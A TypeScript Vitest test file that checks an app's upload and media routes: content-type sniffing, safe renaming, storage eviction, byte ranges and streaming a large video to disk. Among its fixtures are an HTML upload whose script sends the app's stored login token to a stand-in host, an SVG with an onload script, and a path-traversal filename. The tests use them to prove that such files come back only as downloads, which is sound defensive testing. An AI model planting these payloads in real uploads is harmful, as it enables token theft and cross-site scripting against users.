// @vitest-environment node
import { existsSync, readdirSync, readFileSync, statSync } from 'node:fs';
import { dirname, join } from 'node:path';
import { afterEach, describe, expect, it } from 'vitest';
import { buildStandIn, type StandInApp, type StandInOptions } from './app';
import { DEMO_TOKEN, PARTNER_TOKEN } from './fixtures/seed';

/**
 * Shared with the hook below, which closes whatever a test left running. A test that closes its
 * own app must set this back to undefined.
 */
let app: StandInApp | undefined;
afterEach(async () => {
  await app?.close();
  app = undefined;
});

/**
 * The app is remembered for the closing hook, so a test may call this once; a second call would
 * leave the first app open.
 */
async function standIn(options: StandInOptions = {}) {
  app = await buildStandIn({ test: true, ...options });
  return app;
}

/**
 * Each character becomes one byte by its char code, so the texts must stay within codes 0 to 255;
 * a typed array would cut a higher one to its low eight bits.
 */
const bytes = (...parts: (number[] | string)[]) =>
  new Uint8Array(parts.flatMap((p) => (typeof p === 'string' ? [...p].map((c) => c.charCodeAt(0)) : p)));

/**
 * The samples are only the opening bytes of each format, which is all the store looks at to tell
 * the type. This one is 8 + 4 + 4 = 16 bytes long, and the size limits in the tests below are
 * reckoned from that length.
 */
const PNG = bytes([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a], [0, 0, 0, 13], 'IHDR');
const JPEG = bytes([0xff, 0xd8, 0xff, 0xe0, 0, 16], 'JFIF');
const MP4 = bytes([0, 0, 0, 24], 'ftypisom', [0, 0, 2, 0], 'isommp42');
const MOV = bytes([0, 0, 0, 20], 'ftypqt  ', [0, 0, 2, 0], 'qt  ');
const M4A = bytes([0, 0, 0, 24], 'ftypM4A ', [0, 0, 2, 0], 'M4A isom');
const WEBM = bytes([0x1a, 0x45, 0xdf, 0xa3, 0x9f, 0x42, 0x86, 0x81, 0x01, 0x42, 0x82, 0x84], 'webm');
const MP3 = bytes('ID3', [4, 0, 0, 0, 0, 0, 0]);
const HTML = bytes('<!doctype html><script>fetch("//x/?t="+localStorage.getItem("CapacitorStorage.commonToken"))</script>');
const SVG = bytes('<svg xmlns="http://www.w3.org/2000/svg" onload="alert(localStorage.length)"/>');
const JS = bytes('alert(localStorage.length)');

/**
 * The declared type and the name are what the client claims, and the token decides which account
 * owns the file. The answer is an address such as "/uploads/<name>", which the tests put behind
 * "/media" to fetch the file.
 */
async function upload(a: StandInApp, content: Uint8Array<ArrayBuffer>, declared: string, name: string, token = DEMO_TOKEN) {
  const form = new FormData();
  form.append('file', new Blob([content], { type: declared }), name);
  const res = await a.inject({ method: 'POST', url: '/api//user/upload', payload: form, headers: { token } });
  const body = res.json<{ code: number; data: string }>();
  expect(body.code).toBe(200);
  return body.data;
}

// The type served must follow from the bytes alone: the JPEG is declared and named as HTML, yet
// comes back as image/jpeg. Content that matches no known media type is still kept, but goes out
// only as a download.
describe('an upload served back', () => {
  it.each([
    { name: 'HTML posing as a picture', content: HTML, declared: 'text/html', file: 'avatar.png', served: 'a download' },
    { name: 'SVG with a script', content: SVG, declared: 'image/svg+xml', file: 'avatar.svg', served: 'a download' },
    { name: 'JavaScript', content: JS, declared: 'application/javascript', file: 'clip.js', served: 'a download' },
    { name: 'a PNG', content: PNG, declared: 'image/png', file: 'avatar.png', served: 'image/png' },
    { name: 'a JPEG declared as HTML', content: JPEG, declared: 'text/html', file: 'photo.html', served: 'image/jpeg' },
    { name: 'an MP4', content: MP4, declared: 'video/*', file: 'clip.mp4', served: 'video/mp4' },
    { name: 'a QuickTime movie', content: MOV, declared: 'video/quicktime', file: 'clip.mov', served: 'video/quicktime' },
    { name: 'an M4A', content: M4A, declared: 'audio/mp4', file: 'voice.m4a', served: 'audio/mp4' },
    { name: 'a WebM', content: WEBM, declared: 'video/webm', file: 'clip.webm', served: 'video/webm' },
    { name: 'an MP3', content: MP3, declared: 'audio/mpeg', file: 'tune.mp3', served: 'audio/mpeg' },
  ])('$name is served as $served', async ({ content, declared, file, served }) => {
    const a = await standIn();
    const stored = await upload(a, content, declared, file);
    const res = await a.inject(`/media${stored}`);
    expect(res.statusCode).toBe(200);
    expect(res.rawPayload.equals(Buffer.from(content))).toBe(true);
    // Expected for pictures and downloads alike, because without it a browser may guess another
    // type from the bytes.
    expect(res.headers['x-content-type-options']).toBe('nosniff');
    // The attachment header makes a browser save the file instead of opening it as a page, where
    // its script could run in the origin that serves it.
    if (served === 'a download') {
      expect(res.headers['content-type']).toBe('application/octet-stream');
      expect(res.headers['content-disposition']).toBe('attachment');
    } else {
      expect(res.headers['content-type']).toBe(served);
      expect(res.headers['content-disposition']).toBeUndefined();
    }
  });

  it('is stored under a name of its own, with nothing of the one it was sent with', async () => {
    const a = await standIn();
    const stored = await upload(a, PNG, 'image/png', '../mika_holiday.html.png');
    // 36 characters is the length of a UUID in text form; the ending comes from the sniffed type,
    // not from the name sent.
    expect(stored).toMatch(/^\/uploads\/[0-9a-f-]{36}\.png$/);
    expect(stored).not.toMatch(/mika|holiday|html|\.\./);
  });

  // The name is still well formed after the reset, but the store no longer knows it, so the route
  // answers its 404 envelope.
  it('is forgotten by a reset', async () => {
    const a = await standIn();
    const stored = await upload(a, PNG, 'image/png', 'a.png');
    await a.inject({ method: 'POST', url: '/__test/reset', payload: '{}' });
    const res = await a.inject(`/media${stored}`);
    expect(res.statusCode).toBe(404);
    expect(res.json()).toMatchObject({ code: 404, data: null });
  });

  // Both bounds leave room for two PNGs. With 2 * 16 = 32 bytes allowed, the third upload makes
  // 48, and dropping the oldest brings it back to 32, which is still within the bound.
  it.each([
    ['a count', { count: 2 }],
    ['a total of bytes', { totalBytes: 2 * PNG.length }],
  ])('drops the oldest over %s', async (_name, uploadLimits) => {
    const a = await standIn({ uploadLimits });
    const stored = [];
    // Sent one after another, since the order of arrival decides which file is the oldest.
    for (let i = 0; i < 3; i++) stored.push(await upload(a, PNG, 'image/png', `${i}.png`));
    const statuses = await Promise.all(stored.map(async (s) => (await a.inject(`/media${s}`)).statusCode));
    expect(statuses).toEqual([404, 200, 200]);
  });

  // The partner's file is the oldest of all, so it would go first if only the total counted. The
  // third upload of the demo account puts that account over its share of two; dropping its own
  // first file leaves three in all, which the total allows.
  it.each([
    ['a count', { accountCount: 2, count: 3 }],
    ['bytes', { accountBytes: 2 * PNG.length, totalBytes: 3 * PNG.length }],
  ])('an account over its own share by %s loses its own oldest, never another account\'s', async (_name, uploadLimits) => {
    const a = await standIn({ uploadLimits });
    const stored = [await upload(a, PNG, 'image/png', 'p.png', PARTNER_TOKEN)];
    for (let i = 0; i < 3; i++) stored.push(await upload(a, PNG, 'image/png', `${i}.png`));
    const statuses = await Promise.all(stored.map(async (s) => (await a.inject(`/media${s}`)).statusCode));
    expect(statuses).toEqual([200, 404, 200, 200]);
  });

  // The newest file is never dropped to satisfy the total: 16 bytes stay although 4 are allowed.
  // The next upload pushes the first one out and then stays over the total in its turn.
  it('keeps a file bigger than the total until the next one comes', async () => {
    const a = await standIn({ uploadLimits: { totalBytes: 4 } });
    const first = await upload(a, PNG, 'image/png', 'a.png');
    expect((await a.inject(`/media${first}`)).statusCode).toBe(200);
    const second = await upload(a, JPEG, 'image/jpeg', 'b.jpg');
    expect((await a.inject(`/media${first}`)).statusCode).toBe(404);
    expect((await a.inject(`/media${second}`)).statusCode).toBe(200);
  });

  // The request is built by hand because the upload helper insists on code 200. The part's stream
  // is cut at 8 of 16 bytes and marked truncated, and the store turns that into the 413 after
  // removing its partial file.
  it('refuses a file over the per-file limit in the envelope, keeping nothing', async () => {
    const a = await standIn({ uploadLimits: { fileBytes: 8 } });
    const form = new FormData();
    form.append('file', new Blob([PNG], { type: 'image/png' }), 'a.png');
    const res = await a.inject({ method: 'POST', url: '/api//user/upload', payload: form, headers: { token: DEMO_TOKEN } });
    expect(res.statusCode).toBe(413);
    expect(res.json()).toEqual({ code: 413, msg: 'The file is too large', data: null });
    expect(a.standIn.uploads.size).toBe(0);
  });
});

describe('an upload on disk', () => {
  // The store is keyed by the bare file name, so the address loses its prefix first.
  const fileOf = (a: StandInApp, stored: string) => a.standIn.uploads.get(stored.replace('/uploads/', ''));

  it('lives in a file until a bound, a reset or the close lets it go', async () => {
    const a = await standIn({ uploadLimits: { count: 1 } });
    const first = await upload(a, PNG, 'image/png', 'a.png');
    const firstPath = fileOf(a, first)!.path;
    expect(readFileSync(firstPath).equals(Buffer.from(PNG))).toBe(true);
    // With room for one file, this upload evicts the first, and the eviction deletes it from disk
    // before the reply is sent.
    const second = await upload(a, JPEG, 'image/jpeg', 'b.jpg');
    expect(existsSync(firstPath)).toBe(false);
    const secondPath = fileOf(a, second)!.path;
    await a.inject({ method: 'POST', url: '/__test/reset', payload: '{}' });
    expect(existsSync(secondPath)).toBe(false);
    await upload(a, PNG, 'image/png', 'c.png');
    // The reset empties the folder but leaves it in place, so its one entry is the third upload.
    // File names on disk are also the store's keys, which is why the entry can be looked up
    // directly.
    const folder = dirname(a.standIn.uploads.get([...readdirSync(dirname(secondPath))][0])!.path);
    await a.close();
    // Already closed here, so the hook after the test has nothing left to close.
    app = undefined;
    expect(existsSync(folder)).toBe(false);
  });

  // A range names its last byte inclusively while subarray excludes its end, so 2-5 is compared
  // with [2, 6], four bytes. The suffix -3 gives the last three of 24, bytes 21 to 23. An open
  // range over the whole file is still answered with 206.
  it.each([
    ['bytes=2-5', 206, [2, 6]],
    ['bytes=-3', 206, [MP4.length - 3, MP4.length]],
    ['bytes=0-', 206, [0, MP4.length]],
  ])('answers the range %s from the file', async (range, status, [from, to]) => {
    const a = await standIn();
    const stored = await upload(a, MP4, 'video/mp4', 'clip.mp4');
    const res = await a.inject({ url: `/media${stored}`, headers: { range } });
    expect(res.statusCode).toBe(status);
    expect(res.rawPayload.equals(Buffer.from(MP4.subarray(from, to)))).toBe(true);
  });

  it('writes a 300 MiB video to disk while it is still arriving', { timeout: 60_000 }, async () => {
    const a = await standIn();
    const address = await a.listen({ host: '127.0.0.1', port: 0 });
    // The folder is made only when a first file arrives, so a small upload creates it and shows
    // where it is.
    const folder = dirname(fileOf(a, await upload(a, PNG, 'image/png', 'a.png'))!.path);
    // Counts only files still being received; a finished one is renamed and loses the ".part"
    // ending.
    const partialBytes = () => readdirSync(folder).filter((f) => f.endsWith('.part')).reduce((n, f) => n + statSync(join(folder, f)).size, 0);
    // Below the default limits of 320 MiB for one file and for one account, so neither refuses the
    // video or evicts it.
    const total = 300 * 1024 * 1024;
    const half = total / 2;
    const zeros = new Uint8Array(1024 * 1024);
    // Only the first chunk opens with the MP4 bytes, enough for the type to be recognised; the
    // rest is zeros.
    const first = new Uint8Array(zeros.length);
    first.set(MP4);
    // The multipart framing is written by hand so that the body can be a stream; its boundary "b"
    // must match the one in the request's content-type header.
    const head = new TextEncoder().encode('--b\r\nContent-Disposition: form-data; name="file"; filename="clip.mp4"\r\nContent-Type: video/mp4\r\n\r\n');
    let sent = 0;
    let onDiskAtHalf = 0;
    const body = new ReadableStream<Uint8Array>({
      start: (c) => c.enqueue(head),
      pull: async (c) => {
        // Chunks of 1 MiB add up to exactly 150 MiB after 150 pulls, so the equality is met once.
        // The poll allows for one chunk still on its way to the disk.
        if (sent === half) {
          // Held back until the first half is on disk: a server that gathers the file in memory
          // writes nothing before the last byte has come.
          await expect.poll(partialBytes, { timeout: 20_000 }).toBeGreaterThanOrEqual(half - zeros.length);
          onDiskAtHalf = partialBytes();
        }
        if (sent >= total) {
          c.enqueue(new TextEncoder().encode('\r\n--b--\r\n'));
          c.close();
          return;
        }
        c.enqueue(sent === 0 ? first : zeros);
        sent += zeros.length;
      },
    });
    const res = await fetch(`${address}/api//user/upload`, {
      method: 'POST',
      headers: { token: DEMO_TOKEN, 'content-type': 'multipart/form-data; boundary=b' },
      body,
      duplex: 'half',
    } as RequestInit);
    const reply = (await res.json()) as { code: number; data: string };
    expect(reply.code).toBe(200);
    expect(reply.data).toMatch(/\.mp4$/);
    expect(onDiskAtHalf).toBeGreaterThan(0);
    // An exact match shows that the framing stayed out of the file and no chunk was lost.
    expect(statSync(fileOf(a, reply.data)!.path).size).toBe(total);
    expect(partialBytes()).toBe(0);
  });
});
